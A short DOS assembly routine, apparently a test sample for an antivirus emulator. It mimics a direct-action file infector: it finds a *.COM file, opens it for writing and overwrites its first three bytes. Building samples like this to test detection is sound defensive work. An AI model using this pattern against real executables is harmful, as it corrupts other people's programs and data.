; A harmless direct-action pattern: looks for a COM program, opens it for
; writing and writes to it (the emulated DOS only has baits to offer).
        org 100h
        mov ah, 4Eh             ; find first *.COM
        xor cx, cx
        mov dx, mask
        int 21h
        jc done
        mov ax, 3D02h           ; open the found file (DTA + 1Eh) for writing
        mov dx, 9Eh
        int 21h
        jc done
        mov bx, ax
        mov ah, 40h             ; write three bytes
        mov cx, 3
        mov dx, mask
        int 21h
        mov ah, 3Eh
        int 21h
done:   mov ax, 4C00h
        int 21h
mask:   db "*.COM", 0
